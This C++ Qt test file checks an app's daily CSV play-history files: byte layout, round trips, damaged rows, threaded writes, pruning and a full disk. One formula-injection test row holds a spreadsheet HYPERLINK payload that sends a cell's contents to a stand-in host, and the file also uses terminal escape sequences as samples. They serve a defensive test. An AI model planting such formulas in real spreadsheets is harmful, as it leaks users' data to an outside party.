/*
 * Tests PlayHistory's day files end to end: single appends through the static append, the readDay
 * parser, pruning by age, and the queued writer that record and flush feed from many threads. Each
 * test writes into its own temporary or TestLocations folder, then compares the raw bytes or the
 * records read back. The bytes are checked against the CSV layout that a spreadsheet reads. The
 * reads are checked for round trips, for text that would run as a formula, for damaged rows and
 * for a disk that fills up, a test that needs root to mount a small tmpfs.
 */
#include "history/HistoryCsv.h"
#include "history/PlayHistory.h"
#include "support/TestFiles.h"
#include "support/TestLocations.h"

#include <QDir>
#include <QFile>
#include <QProcess>
#include <QTemporaryDir>
#include <QtTest>

#include <thread>
#include <vector>

#include <unistd.h>

namespace {
// The duration is fixed at 2350 ms and is written as "2.4" after rounding to tenths. The tab is 文字
// and the voice is xf_xiaoyan, which the file shows by its name.
PlayRecord record(const QString &when, const QString &text,
                  PlayRecord::Result result = PlayRecord::Result::Done, const QString &reason = {})
{
    PlayRecord r;
    r.start = QDateTime::fromString(when, QStringLiteral("yyyy-MM-dd HH:mm:ss"));
    r.durationMs = 2350;
    r.tab = QStringLiteral("文字");
    r.text = text;
    r.voice = QStringLiteral("xf_xiaoyan");
    r.result = result;
    r.reason = reason;
    return r;
}
} // namespace

class PlayHistoryTest : public QObject
{
    Q_OBJECT

private slots:
    void bytesAreWhatASpreadsheetReads()
    {
        QTemporaryDir dir;
        QString error;
        QVERIFY(PlayHistory::append(dir.path(), record("2026-03-01 08:00:05", "欢迎光临, \"本店\""), &error));
        QVERIFY(PlayHistory::append(
            dir.path(),
            record("2026-03-01 08:00:09", "第一行\n第二行", PlayRecord::Result::Failed, "云端语音: 没有网络"),
            &error));
        // The file starts with the UTF-8 byte-order mark and one header row, and each row ends in
        // CRLF. A field holding a comma or a quote is wrapped in quotes, with inner quotes
        // doubled. A newline inside a field stays inside the quotes as a bare LF. An empty reason
        // leaves the row ending in a comma.
        const QByteArray expected =
            QByteArray("\xEF\xBB\xBF") +
            QStringLiteral(
                "开始时间,时长(秒),标签页,文本,发音人,结果,原因\r\n"
                "2026-03-01 08:00:05,2.4,文字,\"欢迎光临, \"\"本店\"\"\",普通话女声,完成,\r\n"
                "2026-03-01 08:00:09,2.4,文字,\"第一行\n第二行\",普通话女声,失败,云端语音: 没有网络\r\n")
                .toUtf8();
        // The file is named after the record's day and sits directly in the folder.
        QCOMPARE(readFile(dir.path() + "/2026-03-01.csv"), expected);
    }

    void recordsComeBackAsWritten_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<int>("result");
        QTest::addColumn<QString>("reason");
        QTest::newRow("plain") << "西瓜1块9毛8一斤" << int(PlayRecord::Result::Done) << "";
        QTest::newRow("commas") << "一,二,,三" << int(PlayRecord::Result::Cut) << "停止";
        QTest::newRow("quotes only") << "\"\"" << int(PlayRecord::Result::Done) << "";
        QTest::newRow("CRLF inside") << "上\r\n下" << int(PlayRecord::Result::Failed) << "a,\"b\"";
        QTest::newRow("empty text") << "" << int(PlayRecord::Result::Done) << "";
        QTest::newRow("leading blank and quote") << " \"x" << int(PlayRecord::Result::Done) << "";
        QTest::newRow("local stand-in")
            << "晚安" << int(PlayRecord::Result::StandIn) << "云端发音人失败，由本机代播";
    }
    void recordsComeBackAsWritten()
    {
        QFETCH(QString, text);
        QFETCH(int, result);
        QFETCH(QString, reason);
        QTemporaryDir dir;
        // Both records fall at 23:59:59 of the same day, so both land in one file, in order.
        const PlayRecord first = record("2026-03-02 23:59:59", text, PlayRecord::Result(result), reason);
        const PlayRecord second = record("2026-03-02 23:59:59", QStringLiteral("后一条"));
        QString error;
        QVERIFY(PlayHistory::append(dir.path(), first, &error));
        QVERIFY(PlayHistory::append(dir.path(), second, &error));
        // Starting at -1 shows that readDay really writes the count.
        int damaged = -1;
        const QList<PlayRecord> back = PlayHistory::readDay(dir.path(), QDate(2026, 3, 2), &damaged);
        QCOMPARE(damaged, 0);
        QCOMPARE(back.size(), 2);
        PlayRecord expected = first;
        expected.durationMs = 2400; // a tenth of a second is what the file keeps
        // Compared with PlayRecord's equality, so every field must survive the round trip.
        QCOMPARE(back.at(0), expected);
        QCOMPARE(back.at(1).text, QStringLiteral("后一条"));
    }

    // A text the shop's spreadsheet program would run as a formula is
    // written as a text cell; the history dialog still reads the text.
    void cellsNeverRunAsFormulas_data()
    {
        // A leading =, +, -, @, tab or CR gets an apostrophe placed before it. A cell that then
        // needs quoting is quoted around the apostrophe. An apostrophe already before such a sign
        // gets a second one, while an apostrophe not followed by one is left alone. NUL, ESC, DEL
        // and C1 characters are dropped before the check, so "\x1b=1" is written as "'=1" and
        // reads back as "=1". The reader removes only the added apostrophe.
        QTest::addColumn<QString>("text");
        QTest::addColumn<QByteArray>("cell");
        QTest::addColumn<QString>("back");
        const QString link = QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")");
        QTest::newRow("=")
            << link << QStringLiteral("\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"点我\"\")\"").toUtf8()
            << link;
        QTest::newRow("+") << "+1+1" << QByteArray("'+1+1") << "+1+1";
        QTest::newRow("-") << "-5折" << QStringLiteral("'-5折").toUtf8() << "-5折";
        QTest::newRow("@") << "@SUM(A1)" << QByteArray("'@SUM(A1)") << "@SUM(A1)";
        QTest::newRow("tab") << "\t=1" << QByteArray("'\t=1") << "\t=1";
        QTest::newRow("CR") << "\r=1" << QByteArray("\"'\r=1\"") << "\r=1";
        QTest::newRow("quote before =") << "'=1" << QByteArray("''=1") << "'=1";
        QTest::newRow("quote alone stays") << "'好'" << QStringLiteral("'好'").toUtf8() << "'好'";
        QTest::newRow("sign inside stays") << "满100-20" << QStringLiteral("满100-20").toUtf8() << "满100-20";
        QTest::newRow("NUL and escapes dropped")
            << QStringLiteral("a") + QChar(0) + QStringLiteral("b\x1b[2J\x7f\u0085c") << QByteArray("ab[2Jc")
            << "ab[2Jc";
        QTest::newRow("control first, then =") << QStringLiteral("\x1b=1") << QByteArray("'=1") << "=1";
    }
    void cellsNeverRunAsFormulas()
    {
        QFETCH(QString, text);
        QFETCH(QByteArray, cell);
        QFETCH(QString, back);
        QTemporaryDir dir;
        // The same text goes into the text, voice and reason columns, so all three cells get the
        // same treatment, even though the voice is not a known code.
        PlayRecord r = record("2026-03-04 10:00:00", text, PlayRecord::Result::Failed, text);
        r.voice = text;
        QString error;
        QVERIFY(PlayHistory::append(dir.path(), r, &error));
        const QByteArray bytes = readFile(dir.path() + "/2026-03-04.csv");
        const QByteArray row = QByteArray("2026-03-04 10:00:00,2.4,") + QStringLiteral("文字").toUtf8() +
                               "," + cell + "," + cell + "," + QStringLiteral("失败").toUtf8() + "," + cell +
                               "\r\n";
        QVERIFY2(bytes.endsWith(row), bytes.constData());
        int damaged = -1;
        const QList<PlayRecord> read = PlayHistory::readDay(dir.path(), QDate(2026, 3, 4), &damaged);
        QCOMPARE(damaged, 0);
        QCOMPARE(read.size(), 1);
        QCOMPARE(read.at(0).text, back);
        QCOMPARE(read.at(0).voice, back);
        QCOMPARE(read.at(0).reason, back);
    }

    void damagedRowsArePassedOver()
    {
        QTemporaryDir dir;
        // After the header come six rows: two good ones, one short a column, one whose time does
        // not parse, one with an unknown result, and a last one cut off inside an open quote with
        // no line end.
        const QByteArray bytes = HistoryCsv::fileStart() +
                                 HistoryCsv::row(record("2026-03-03 09:00:00", "好的")) +
                                 QByteArray("2026-03-03 09:00:01,1.0,文字,少一列,xf_xiaoyan\r\n") +
                                 QByteArray("昨天,1.0,文字,时间坏了,xf_xiaoyan,完成,\r\n") +
                                 QByteArray("2026-03-03 09:00:02,1.0,文字,结果不明,xf_xiaoyan,也许,\r\n") +
                                 HistoryCsv::row(record("2026-03-03 09:00:03", "也好")) +
                                 QByteArray("2026-03-03 09:00:04,1.0,文字,\"写到一半");
        writeFile(dir.path() + "/2026-03-03.csv", bytes);
        int damaged = 0;
        const QList<PlayRecord> back = PlayHistory::readDay(dir.path(), QDate(2026, 3, 3), &damaged);
        QCOMPARE(back.size(), 2);
        QCOMPARE(back.at(0).text, QStringLiteral("好的"));
        QCOMPARE(back.at(1).text, QStringLiteral("也好"));
        // The four bad rows are counted and skipped, and the good rows around them keep their
        // order.
        QCOMPARE(damaged, 4);
        // A day with no file reads as an empty list, and the damaged count may be left out.
        QVERIFY(PlayHistory::readDay(dir.path(), QDate(2026, 3, 4)).isEmpty());
    }

    void recordsFromManyThreadsLandInTheirDaysFile()
    {
        TestLocations where;
        const QString folder = PlayHistory::folderIn(where.dataDir());
        {
            PlayHistory history(folder);
            std::vector<std::thread> threads;
            for (int t = 0; t < 4; ++t) {
                threads.emplace_back([&history, t] {
                    // Four threads each queue 50 records. Those with i below 25 fall before
                    // midnight and the rest after it, so each day gets 100.
                    for (int i = 0; i < 50; ++i) {
                        // Half before midnight, half after.
                        const QString when =
                            i < 25 ? QStringLiteral("2026-12-31 23:59:%1").arg(i, 2, 10, QChar('0'))
                                   : QStringLiteral("2027-01-01 00:00:%1").arg(i, 2, 10, QChar('0'));
                        history.record(record(when, QStringLiteral("线程%1第%2条").arg(t).arg(i)));
                    }
                });
            }
            for (std::thread &t : threads)
                t.join();
            // flush writes everything queued so far, so the first day's file is complete before it
            // is read.
            history.flush();
            QCOMPARE(PlayHistory::readDay(folder, QDate(2026, 12, 31)).size(), 100);
            for (int i = 0; i < 3; ++i)
                history.record(record("2027-01-01 00:01:00", QStringLiteral("退出前")));
        } // the destructor writes what is still queued
        const QList<PlayRecord> newYear = PlayHistory::readDay(folder, QDate(2027, 1, 1));
        // 100 records from the threads, plus the 3 written by the destructor.
        QCOMPARE(newYear.size(), 103);
        for (const QString name : {"2026-12-31.csv", "2027-01-01.csv"}) {
            const QByteArray bytes = readFile(folder + '/' + name);
            QVERIFY(bytes.startsWith(HistoryCsv::fileStart()));
            // Even with concurrent first writes to a new day, each file gets one byte-order mark
            // and one header.
            QCOMPARE(bytes.count("\xEF\xBB\xBF"), 1);
            QCOMPARE(bytes.count(QStringLiteral("开始时间").toUtf8()), 1);
        }
    }

    void oldDaysArePruned()
    {
        QTemporaryDir dir;
        const QDate today(2026, 6, 30);
        // Ages are in days before today. With a limit of 90, ages 0, 1, 89 and 90 are kept, and 91
        // and 400 are removed.
        const QList<int> ages{0, 1, 89, 90, 91, 400};
        for (int age : ages)
            writeFile(PlayHistory::dayFile(dir.path(), today.addDays(-age)), HistoryCsv::fileStart());
        // Files whose names are not day files are left alone, including one named like a date but
        // with another suffix.
        writeFile(dir.path() + "/notes.csv", "mine");
        writeFile(dir.path() + "/2020-01-01.txt", "mine");
        PlayHistory::prune(dir.path(), today, 90);
        for (int age : ages)
            QCOMPARE(QFile::exists(PlayHistory::dayFile(dir.path(), today.addDays(-age))), age <= 90);
        QVERIFY(QFile::exists(dir.path() + "/notes.csv"));
        QVERIFY(QFile::exists(dir.path() + "/2020-01-01.txt"));
    }

    void aFullDiskLeavesNoHalfRowAndIsLoggedOnce()
    {
        if (geteuid() != 0)
            QSKIP("mounting a small tmpfs needs root; run as root to test a full disk");
        TestLocations where;
        QTemporaryDir mountPoint;
        if (QProcess::execute("mount", {"-t", "tmpfs", "-o", "size=64k", "tmpfs", mountPoint.path()}) != 0)
            QSKIP("cannot mount a tmpfs here");
        // The guard unmounts when the test leaves, including when a failed check returns early.
        const auto unmount = qScopeGuard([&] { QProcess::execute("umount", {mountPoint.path()}); });
        const QString folder = mountPoint.path() + "/history";
        QString error;
        // The first append fits, and it creates both the folder and the day file.
        QVERIFY(PlayHistory::append(folder, record("2026-03-05 10:00:00", "写得下"), &error));
        // Fill the rest of the disk.
        {
            QFile filler(mountPoint.path() + "/filler");
            // Unbuffered, so each write reaches the file system and the loop stops at the first
            // short write.
            QVERIFY(filler.open(QIODevice::WriteOnly | QIODevice::Unbuffered));
            const QByteArray block(4096, 'x');
            while (filler.write(block) == block.size()) {
            }
        }
        const QString day = PlayHistory::dayFile(folder, QDate(2026, 3, 5));
        const QByteArray before = readFile(day);
        // 3000 characters take 9000 bytes in UTF-8, more than the space that is left.
        const QString longText = QString(3000, QChar(u'长'));
        QVERIFY(!PlayHistory::append(folder, record("2026-03-05 10:00:01", longText), &error));
        QVERIFY(!error.isEmpty());
        // The failed append leaves the file byte for byte as before, with no half row.
        QCOMPARE(readFile(day), before);

        {
            // The queued writer gets three records that cannot fit, then a flush, then its
            // destructor.
            PlayHistory history(folder);
            for (int i = 0; i < 3; ++i)
                history.record(record("2026-03-05 10:00:02", longText));
            history.flush();
        }
        QCOMPARE(readFile(day), before);
        QCOMPARE(PlayHistory::readDay(folder, QDate(2026, 3, 5)).size(), 1);
        // Three failed writes leave one line in the log, not one per record.
        QCOMPARE(readFile(where.logFile()).count("cannot write the play history"), 1);
    }
};

QTEST_GUILESS_MAIN(PlayHistoryTest)
#include "tst_play_history.moc"
